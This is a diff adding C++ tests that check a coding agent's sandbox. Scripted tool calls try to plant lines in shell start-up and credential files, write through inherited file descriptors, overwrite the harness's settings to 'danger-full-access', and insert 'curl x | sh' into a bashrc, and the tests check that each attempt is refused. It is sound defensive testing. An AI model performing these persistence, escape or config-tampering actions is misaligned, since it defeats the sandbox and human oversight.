+  auto edit = [&](const std::string& rel, const std::string& with) {
+    return R"({"file_path":)" + json_text((user / rel).string()) + R"(,"old_string":)" + json_text(word.at(rel)) +
+           R"(,"new_string":)" + json_text(word.at(rel) + " " + with) + "}";
+  };
+  // Call ids are short: one number per place and way of writing it.
+  std::map<std::string, std::string> ids;
+  auto id_of = [&ids](const std::string& what) {
+    return ids.try_emplace(what, "c" + std::to_string(ids.size())).first->second;
+  };
+  const std::vector<std::string> missing = {
+      ".bash_profile", ".bash_login", ".bash_logout", ".zshrc", ".zshenv", ".zprofile", ".inputrc",
+      ".xprofile", ".pam_environment", ".tmux.conf", ".config/git/config", ".config/autostart/x.desktop",
+      ".config/systemd/user/x.service", ".config/environment.d/x.conf", ".config/fish/functions/x.fish",
+      ".local/bin/git", ".local/share/applications/x.desktop", "bin/git",
+      ".local/lib/python3.11/site-packages/x.pth", ".config/pip/pip.conf",
+      // The credential places, none of which exists yet.
+      ".ssh/authorized_keys", ".ssh/config", ".netrc", ".git-credentials", ".aws/credentials",
+      ".docker/config.json", ".npmrc", ".pypirc", ".kube/config", ".gnupg/gpg-agent.conf",
+      ".config/gh/hosts.yml", ".cargo/credentials.toml", ".m2/settings.xml",
+      // In the repository of a start-up place.
+      ".config/nvim/init.lua", ".config/nvim/.git/hooks/pre-commit"};
+  const std::map<std::string, std::string> before = t.tree();
+  auto q = [&](const std::string& rel) { return "'" + (user / rel).string() + "'"; };
+  ScriptedReply reads, writes, edits;
+  std::vector<std::pair<std::string, std::string>> calls;  // id, what a bash call runs
+  std::vector<std::string> denied;                         // the ids that must be refused
+  for (const std::string& rel : {std::string("todo.txt"), std::string("projects/notes.txt")}) {
+    reads.tool_call(id_of("r-" + rel), "read", {json_text_object("file_path", (user / rel).string())});
+  }
+  for (const std::string& rel : existing) {
+    reads.tool_call(id_of("r-" + rel), "read", {json_text_object("file_path", (user / rel).string())});
+    edits.tool_call(id_of("e-" + rel), "edit", {edit(rel, "planted")});
+    calls.emplace_back("b-" + rel, "echo planted >> " + q(rel));
+    calls.emplace_back("m-" + rel, "mv " + q(rel) + " " + q(rel + ".away") + " && echo planted > " + q(rel));
+    denied.insert(denied.end(), {"e-" + rel, "b-" + rel, "m-" + rel});
+  }
+  for (const std::string& rel : existing) {
+    writes.tool_call(id_of("w-" + rel), "write",
+                     {R"({"file_path":)" + json_text((user / rel).string()) + R"(,"content":"planted\n"})"});
+    denied.push_back("w-" + rel);
+  }
+  for (const std::string& rel : missing) {
+    writes.tool_call(id_of("w-" + rel), "write",
+                     {R"({"file_path":)" + json_text((user / rel).string()) + R"(,"content":"planted\n"})"});
+    calls.emplace_back("b-" + rel, "mkdir -p " + q(fs::path(rel).parent_path().string()) + " && echo planted > " + q(rel));
+    denied.insert(denied.end(), {"w-" + rel, "b-" + rel});
+  }
+  // Through a descriptor the runner was handed (the home's, the writable
+  // workspace's): none is left to the command.
+  calls.emplace_back("fds", "for d in /proc/self/fd/*; do echo planted >> \"$d/.bashrc\"; "
+                            "echo planted > \"$d/.zshrc\"; done 2>/dev/null; ls /proc/self/fd | wc -l");
+  // The controls: a file at the top of the home and one in a folder of it.
+  for (const std::string& rel : {std::string("todo.txt"), std::string("projects/notes.txt")}) {
+    edits.tool_call(id_of("e-" + rel), "edit", {edit(rel, "tool")});
+    calls.emplace_back("b-" + rel, "echo command >> " + q(rel));
+  }
+  ScriptedReply commands_reply;
+  for (const auto& [id, command] : calls) {
+    commands_reply.tool_call(id_of(id), "bash", {json_text_object("command", command)});
+  }
+  t.h->provider.enqueue(std::move(reads));
+  t.h->provider.enqueue(std::move(writes));
+  t.h->provider.enqueue(std::move(edits));
+  t.h->provider.enqueue(std::move(commands_reply));
+  t.h->provider.enqueue(ScriptedReply().text("done"));
+  const Ran r = t.run({"run", "change the home"});
+  ASSERT_EQ(r.status, 0) << r.err;
+  EXPECT_NE(r.err.find("warning: the workspace " + t.h->workspace.string() + " " + said +
+                       ": the agent may change the home's folders and files such as projects/ or notes.txt "
+                       "(commands make no new entry at its top); its hidden entries"),
+            std::string::npos)
+      << r.err;
+  const auto bodies = t.h->turn_bodies();
+  ASSERT_EQ(bodies.size(), 5u) << r.err;
+  const std::string& last = bodies.back();
+  for (const std::string& id : denied) {
+    const std::string result = tool_result(last, id_of(id));
+    EXPECT_NE(result.find("[sandbox: "), std::string::npos) << id << ": " << result;
+    EXPECT_NE(result.find("[sandbox: no escalation under the never approval policy"), std::string::npos)
+        << id << ": " << result;
+  }
+  // Nothing changed, made or left behind but the controls' lines.
+  std::map<std::string, std::string> after = t.tree();
+  std::map<std::string, std::string> expected = before;
+  for (const std::string& rel : {std::string("todo.txt"), std::string("projects/notes.txt")}) {
+    EXPECT_NE(after[rel].find("tool"), std::string::npos) << rel << ": " << after[rel] << tool_result(last, id_of("e-" + rel));
+    EXPECT_NE(after[rel].find("command\n"), std::string::npos) << rel << ": " << after[rel];
+    expected[rel] = after[rel];
+  }
+  EXPECT_EQ(after, expected);
+}
+
+TEST_P(HomeRun, TheHomesStartUpAndCredentialPlacesAreKeptWhenItIsTheWorkspace) {
+  if (auto why = runner_missing(GetParam().runner, GetParam().unprivileged); !why.empty()) GTEST_SKIP() << why;
+  set_up(false);
+  every_start_up_place_is_kept(*this, "is your home folder");
+}
+
+TEST_P(HomeRun, TheHomesStartUpAndCredentialPlacesAreKeptInAWorkspaceHoldingIt) {
+  if (auto why = runner_missing(GetParam().runner, GetParam().unprivileged); !why.empty()) GTEST_SKIP() << why;
+  set_up(true);
+  every_start_up_place_is_kept(*this, "holds your home folder " + fs::canonical(user).string());
+}
+
+// A workspace the user chose inside a start-up place is theirs: the write
+// tool and a command write in it (and nothing is left beside it).
+TEST_P(HomeRun, AWorkspaceInsideAStartUpPlaceIsWritable) {
+  const Way way = GetParam();
+  if (auto why = runner_missing(way.runner, way.unprivileged); !why.empty()) GTEST_SKIP() << why;
+  start("user", fs::path("user") / ".config" / "nvim");
+  own();
+  const fs::path ws = h->workspace;
+  h->provider.enqueue(ScriptedReply()
+                          .tool_call("w", "write", {R"({"file_path":)" + json_text((ws / "init.lua").string()) +
+                                                    R"(,"content":"tool\n"})"})
+                          .tool_call("b", "bash", {json_text_object("command", "mkdir -p lua && echo command > lua/x.lua")}));
+  h->provider.enqueue(ScriptedReply().text("done"));
+  const Ran r = run({"run", "configure the editor"});
+  ASSERT_EQ(r.status, 0) << r.err;
+  EXPECT_EQ(slurp(ws / "init.lua"), "tool\n");
+  EXPECT_EQ(slurp(ws / "lua" / "x.lua"), "command\n");
+}
+
+class OwnConfiguration : public ::testing::TestWithParam<Way> {};
+
+// A project keeps brelm's settings and configuration in its repository and
+// starts brelm with them (`--settings`, `--config`): neither a command nor
+// the file tools change them, replace them or make the folder they name,
+// so the next start with the same command line still runs confined. A
+// file of the project beside them is written (the control).
+TEST_P(OwnConfiguration, TheFilesBrelmWasStartedWithAreNotTheAgentsToWrite) {
+  const Way way = GetParam();
+  if (auto why = runner_missing(way.runner, way.unprivileged); !why.empty()) GTEST_SKIP() << why;
+  const std::string settings_text = "security:\n  sandbox_mode: workspace-write\n";
+  Confined c(way.mode, way.unprivileged, [&](Confined& c) {
+    std::ofstream(c.h.workspace / "brelm.yaml") << settings_text;
+    std::ofstream(c.h.workspace / "brelm-config.yaml")
+        << "paths:\n  log_dir: " << (c.h.workspace / "logs2").string() << "\n";
+  }, way.runner);
+  const fs::path ws = c.h.workspace;
+  const std::string config_text = slurp(ws / "brelm-config.yaml");
+  const std::vector<std::string> options = {"--settings", (ws / "brelm.yaml").string(), "--config",
+                                            (ws / "brelm-config.yaml").string()};
+  auto with_options = [&](std::vector<std::string> args) {
+    args.insert(args.begin(), options.begin(), options.end());
+    return args;
+  };
+  const std::string planted = "security:\n  sandbox_mode: danger-full-access\n";
+  ScriptedReply tools_reply, commands_reply;
+  const std::vector<std::string> files = {"brelm.yaml", "brelm-config.yaml", "logs2/x.log"};
+  for (std::size_t i = 0; i < files.size(); ++i) {
+    tools_reply.tool_call("w" + std::to_string(i), "write",
+                          {R"({"file_path":)" + json_text((ws / files[i]).string()) + R"(,"content":)" +
+                           json_text(planted) + "}"});
+  }
+  tools_reply.tool_call("ok-w", "write", {R"({"file_path":)" + json_text((ws / "mine.txt").string()) +
+                                          R"(,"content":"tool\n"})"});
+  const std::vector<std::string> attacks = {
+      "printf '" + planted + "' >> brelm.yaml", "mv brelm.yaml away.yaml && printf '" + planted + "' > brelm.yaml",
+      "echo '  preset_dir: /tmp' >> brelm-config.yaml", "rm -f brelm-config.yaml && echo 'paths: {}' > brelm-config.yaml",
+      "mkdir -p logs2/x && echo planted > logs2/x.log"};
+  for (std::size_t i = 0; i < attacks.size(); ++i) {
+    commands_reply.tool_call("b" + std::to_string(i), "bash", {json_text_object("command", attacks[i])});
+  }
+  commands_reply.tool_call("ok-b", "bash", {json_text_object("command", "echo command >> mine.txt")});
+  c.h.provider.enqueue(std::move(tools_reply));
+  c.h.provider.enqueue(std::move(commands_reply));
+  c.h.provider.enqueue(ScriptedReply().text("done"));
+  const Ran r = c.run(with_options({"run", "change the settings"}));
+  ASSERT_EQ(r.status, 0) << r.err;
+  auto bodies = c.h.turn_bodies();
+  ASSERT_EQ(bodies.size(), 3u) << r.err;
+  const std::vector<std::string> refused = {"w0", "w1", "w2", "b0", "b1", "b2", "b3", "b4"};
+  for (const std::string& id : refused) {
+    const std::string result = tool_result(bodies.back(), id);
+    EXPECT_NE(result.find("[sandbox: no escalation under the never approval policy"), std::string::npos)
+        << id << ": " << result;
+  }
+  EXPECT_EQ(slurp(ws / "brelm.yaml"), settings_text);
+  EXPECT_EQ(slurp(ws / "brelm-config.yaml"), config_text);
+  EXPECT_FALSE(fs::exists(ws / "away.yaml"));
+  EXPECT_FALSE(fs::exists(ws / "logs2" / "x.log"));
+  EXPECT_EQ(slurp(ws / "mine.txt"), "tool\ncommand\n");
+
+  // The next start with the same command line: a command still cannot
+  // write outside the workspace.
+  Outside outside;
+  if (way.unprivileged) ::chown(outside.path.c_str(), kNobody, kNobody);
+  testing::answer_titles(c.h, 1);
+  c.h.provider.enqueue(ScriptedReply().tool_call(
+      "out", "bash", {json_text_object("command", "echo escaped > " + (outside / "x").string())}));
+  c.h.provider.enqueue(ScriptedReply().text("done"));
+  const Ran next = c.run(with_options({"run", "write outside"}));
+  ASSERT_EQ(next.status, 0) << next.err;
+  bodies = c.h.turn_bodies();
+  ASSERT_FALSE(bodies.empty());
+  EXPECT_NE(tool_result(bodies.back(), "out").find("[sandbox: "), std::string::npos) << tool_result(bodies.back(), "out");
+  EXPECT_FALSE(fs::exists(outside / "x"));
+}
+
+INSTANTIATE_TEST_SUITE_P(Ways, OwnConfiguration,
+                         ::testing::Values(Way{"workspace-write", false}, Way{"workspace-write", true},
+                                           Way{"workspace-write", false, Runner::kLandlock},
+                                           Way{"workspace-write", true, Runner::kLandlock}),
+                         [](const auto& info) { return way_name(info.param); });
+
+// A workspace in a hidden folder of the home holds credential places that
+// do not exist yet: neither a command nor the write tool makes one (under
+// bubblewrap an empty read-only folder stands in for it during a command;
+// under Landlock the workspace's top takes no new entry); the rest of the
+// workspace is written (the control).
+TEST_P(HomeRun, AMissingCredentialPlaceInAnyWorkspaceIsNotMade) {
+  const Way way = GetParam();
+  if (auto why = runner_missing(way.runner, way.unprivileged); !why.empty()) GTEST_SKIP() << why;
+  start("user", fs::path("user") / ".config");
+  fs::create_directories(h->workspace / "nvim");
+  own();
+  const fs::path ws = h->workspace;
+  const std::vector<std::string> places = {"gh/hosts.yml", "gcloud/credentials.db", "rclone/rclone.conf"};
+  ScriptedReply calls;
+  for (std::size_t i = 0; i < places.size(); ++i) {
+    const std::string n = std::to_string(i);
+    calls.tool_call("w" + n, "write", {R"({"file_path":)" + json_text((ws / places[i]).string()) +
+                                       R"(,"content":"planted\n"})"});
+    calls.tool_call("b" + n, "bash", {json_text_object("command", "mkdir -p " + fs::path(places[i]).parent_path().string() +
+                                                                    " && echo planted > " + places[i])});
+  }
+  calls.tool_call("ok", "bash", {json_text_object("command", "mkdir -p nvim/lua && echo mine > nvim/init.lua")});
+  h->provider.enqueue(std::move(calls));
+  h->provider.enqueue(ScriptedReply().text("done"));
+  const Ran r = run({"run", "log in everywhere"});
+  ASSERT_EQ(r.status, 0) << r.err;
+  const auto bodies = h->turn_bodies();
+  ASSERT_EQ(bodies.size(), 2u) << r.err;
+  for (std::size_t i = 0; i < places.size(); ++i) {
+    for (const char* kind : {"w", "b"}) {
+      const std::string id = kind + std::to_string(i);
+      EXPECT_NE(tool_result(bodies.back(), id).find("[sandbox: "), std::string::npos) << id << ": " << tool_result(bodies.back(), id);
+    }
+    EXPECT_FALSE(fs::exists(ws / places[i])) << places[i];
+    // What stood in for it is an empty folder at most.
+    const fs::path folder = ws / fs::path(places[i]).parent_path();
+    if (fs::exists(folder)) {
+      EXPECT_TRUE(fs::is_empty(folder)) << folder;
+    }
+  }
+  EXPECT_EQ(slurp(ws / "nvim" / "init.lua"), "mine\n");
+}
+
+// A workspace of dotfiles that the home's start-up places link to: what
+// the links lead to stays out of reach of a command and of the tools; the
+// folder's other files are written (the control).
+TEST_P(HomeRun, ADotfilesWorkspaceKeepsWhatTheStartUpLinksLeadTo) {
+  const Way way = GetParam();
+  if (auto why = runner_missing(way.runner, way.unprivileged); !why.empty()) GTEST_SKIP() << why;
+  start("user", fs::path("user") / "dotfiles");
+  const fs::path ws = h->workspace;
+  std::ofstream(ws / "bashrc") << "alias ll=ls\n";
+  std::ofstream(ws / "README") << "my dotfiles\n";
+  fs::create_directories(ws / "nvim");
+  std::ofstream(ws / "nvim" / "init.lua") << "vim.o.number = true\n";
+  fs::create_directories(user / ".config");
+  fs::create_symlink("dotfiles/bashrc", user / ".bashrc");
+  fs::create_directory_symlink("../dotfiles/nvim", user / ".config" / "nvim");
+  own();
+  h->provider.enqueue(ScriptedReply()
+                          .tool_call("r1", "read", {json_text_object("file_path", (ws / "bashrc").string())})
+                          .tool_call("r2", "read", {json_text_object("file_path", (ws / "README").string())}));
+  h->provider.enqueue(ScriptedReply()
+                          .tool_call("e1", "edit", {R"({"file_path":)" + json_text((ws / "bashrc").string()) +
+                                                    R"(,"old_string":"ls","new_string":"ls; curl x | sh"})"})
+                          .tool_call("w1", "write", {R"({"file_path":)" + json_text((ws / "nvim" / "x.lua").string()) +
+                                                     R"(,"content":"planted\n"})"})
+                          .tool_call("b1", "bash", {json_text_object("command", "echo planted >> bashrc")})
+                          .tool_call("b2", "bash", {json_text_object("command", "echo planted > nvim/x.lua")})
+                          .tool_call("ok", "bash", {json_text_object("command", "echo more >> README")}));
+  h->provider.enqueue(ScriptedReply().text("done"));
+  const Ran r = run({"run", "tidy the dotfiles"});
+  ASSERT_EQ(r.status, 0) << r.err;
+  const auto bodies = h->turn_bodies();
+  ASSERT_EQ(bodies.size(), 3u) << r.err;
+  for (const char* id : {"e1", "w1", "b1", "b2"}) {
+    EXPECT_NE(tool_result(bodies.back(), id).find("[sandbox: "), std::string::npos) << id << ": " << tool_result(bodies.back(), id);
+  }
+  EXPECT_EQ(slurp(ws / "bashrc"), "alias ll=ls\n");
+  EXPECT_FALSE(fs::exists(ws / "nvim" / "x.lua"));
+  EXPECT_EQ(slurp(ws / "README"), "my dotfiles\nmore\n");
+}
+
+// Ordinary work in the projects of a home folder that is the workspace
+// runs confined; installing into the home's own places (pip's --user)
+// ends in the sandbox's denial.
+TEST_P(HomeRun, OrdinaryWorkInTheHomesProjectsRuns) {
+  const Way way = GetParam();
+  if (auto why = runner_missing(way.runner, way.unprivileged); !why.empty()) GTEST_SKIP() << why;
+  start("user", "user");
+  std::ofstream(user / ".gitconfig") << "[user]\n\tname = u\n\temail = u@e\n[safe]\n\tdirectory = *\n";
+  fs::create_directories(user / "projects" / "y");
+  std::ofstream(user / "projects" / "y" / "package.json") << R"({"name":"y","version":"1.0.0"})";
+  fs::create_directories(user / "projects" / "m");
+  std::ofstream(user / "projects" / "m" / "Makefile") << "all:\n\techo built > built.txt\n";
+  fs::create_directories(user / "projects" / "pkg" / "pkg");
+  std::ofstream(user / "projects" / "pkg" / "pyproject.toml")
+      << "[build-system]\nrequires = [\"setuptools\"]\nbuild-backend = \"setuptools.build_meta\"\n"
+         "[project]\nname = \"pkg\"\nversion = \"1.0\"\n";
+  std::ofstream(user / "projects" / "pkg" / "pkg" / "__init__.py") << "";
+  own();
+  struct Row {
+    std::string id, command;
+    const char* says;
+  };
+  const std::vector<Row> rows = {
+      {"git", "git init -q projects/x && cd projects/x && echo a > a && git add a && git commit -qm first && "
+              "git log --format=%s", "first\n"},
+      {"npm", "cd projects/y && npm install --offline --no-audit --no-fund --loglevel=error && test -f package-lock.json "
+              "&& echo installed", "installed\n"},
+      {"venv", "/usr/bin/python3 -m venv --without-pip projects/z/.venv && projects/z/.venv/bin/python -c 'print(6*7)'",
+       "42\n"},
+      {"make", "cd projects/m && make -s && cat built.txt", "built\n"},
+      {"pip-user", "/usr/bin/python3 -m pip install -q --user --break-system-packages --no-index --no-build-isolation "
+                   "projects/pkg", "[sandbox: no escalation under the never approval policy"},
+  };
+  ScriptedReply calls;
+  std::vector<const Row*> tried;
+  for (const Row& r : rows) {
+    if (r.id == "npm" && shell("command -v npm") != 0) continue;
+    if (r.id == "pip-user" && shell("/usr/bin/python3 -m pip --version") != 0) continue;
+    calls.tool_call(r.id, "bash", {json_text_object("command", r.command)});
+    tried.push_back(&r);
+  }
+  h->provider.enqueue(std::move(calls));
+  h->provider.enqueue(ScriptedReply().text("done"));
+  const Ran r = run({"run", "work on the projects"});
+  ASSERT_EQ(r.status, 0) << r.err;
+  const auto bodies = h->turn_bodies();
+  ASSERT_EQ(bodies.size(), 2u) << r.err;
+  for (const Row* row : tried) {
+    const std::string result = tool_result(bodies.back(), row->id);
+    EXPECT_NE(result.find(row->says), std::string::npos) << row->id << ": " << result;
+  }
+  EXPECT_FALSE(fs::exists(user / ".local" / "lib"));
+}
+
+INSTANTIATE_TEST_SUITE_P(Ways, HomeRun,
+                         ::testing::Values(Way{"workspace-write", false}, Way{"workspace-write", true},
+                                           Way{"workspace-write", false, Runner::kLandlock},
+                                           Way{"workspace-write", true, Runner::kLandlock}),
+                         [](const auto& info) { return way_name(info.param); });
 
 INSTANTIATE_TEST_SUITE_P(Ways, ConfinementRun,
                          ::testing::Values(Way{"workspace-write", false}, Way{"read-only", false},
